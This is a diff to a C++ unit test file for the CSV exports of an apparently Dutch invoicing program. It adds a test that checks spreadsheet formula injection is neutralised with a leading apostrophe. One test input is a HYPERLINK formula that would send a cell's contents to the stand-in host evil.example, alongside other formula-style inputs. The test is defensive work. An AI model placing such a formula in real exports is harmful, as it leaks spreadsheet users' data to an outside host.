@@ -39,6 +39,16 @@ Invoice document(const std::string& id, DocKind kind, const char* issued, std::v
     return d;
 }
 
+// A relation with its required fields and a name.
+records::Relation relation_named(const std::string& name) {
+    records::Relation r;
+    r.id = "000001";
+    r.name = name;
+    r.country = "NL";
+    r.segment = "zakelijk";
+    return r;
+}
+
 records::ReportQuery period(std::optional<std::string> from, std::optional<std::string> to) {
     return {std::nullopt, std::move(from), std::move(to)};
 }
@@ -188,17 +198,50 @@ TEST(RelationsCsv, QuotesOnlyCommaQuoteAndLineEnds) {
     };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.name);
-        records::Relation r;
-        r.id = "000001";
-        r.name = c.name;
-        r.country = "NL";
-        r.segment = "zakelijk";
-        EXPECT_EQ(relations_csv({r}),
+        EXPECT_EQ(relations_csv({relation_named(c.name)}),
                   "nummer,naam,contact,email,telefoon,kvk,btw,adres,postcode,plaats,land,iban,"
                   "segment\n000001," +
                       c.field + ",,,,,,,,,NL,,zakelijk\n");
     }
     EXPECT_EQ(cases[1].field.size(), 12u);
+}
+
+// A text from outside that a spreadsheet would run as a formula is written with a
+// leading apostrophe in both exports, before quoting; other texts and every
+// amount stand as they are, the minus of an overpaid document included.
+TEST(ExportCells, TextsThatStartAFormulaGetAnApostrophe) {
+    struct Case {
+        std::string text;
+        std::string field;
+    };
+    const std::vector<Case> cases{
+        {"=HYPERLINK(\"http://evil.example/?x=\"&A1,\"klik\")",
+         "\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"klik\"\")\""},
+        {"+SUM(1+1)", "'+SUM(1+1)"},
+        {"-5.00", "'-5.00"},
+        {"@cmd", "'@cmd"},
+        {"\tTab", "'\tTab"},
+        {"\rcr", "\"'\rcr\""},
+        {"Jansen=Smit", "Jansen=Smit"},
+        {" =blank first", " =blank first"},
+        {"'quoted", "'quoted"},
+        {"", ""},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.text);
+        auto r = relation_named(c.text);
+        r.telephone = c.text;
+        EXPECT_EQ(relations_csv({r}),
+                  "nummer,naam,contact,email,telefoon,kvk,btw,adres,postcode,plaats,land,iban,segment\n000001," +
+                      c.field + ",,," + c.field + ",,,,,,NL,,zakelijk\n");
+
+        auto overpaid = document("a", DocKind::invoice, "2024-01-15", {line("100.00")});
+        overpaid.number = c.text;
+        const auto file = invoices_csv({overpaid}, {{"a", *Decimal::parse("126.00")}}, {{"R1", c.text}});
+        ASSERT_TRUE(file);
+        EXPECT_EQ(*file, "nummer,soort,datum,vervaldatum,relatie,status,netto,btw,bruto,betaald,openstaand\n" +
+                             c.field + ",invoice,2024-01-15,," + c.field + ",draft,100.00,21.00,121.00,126.00,-5.00\n");
+    }
 }
 
 }  // namespace
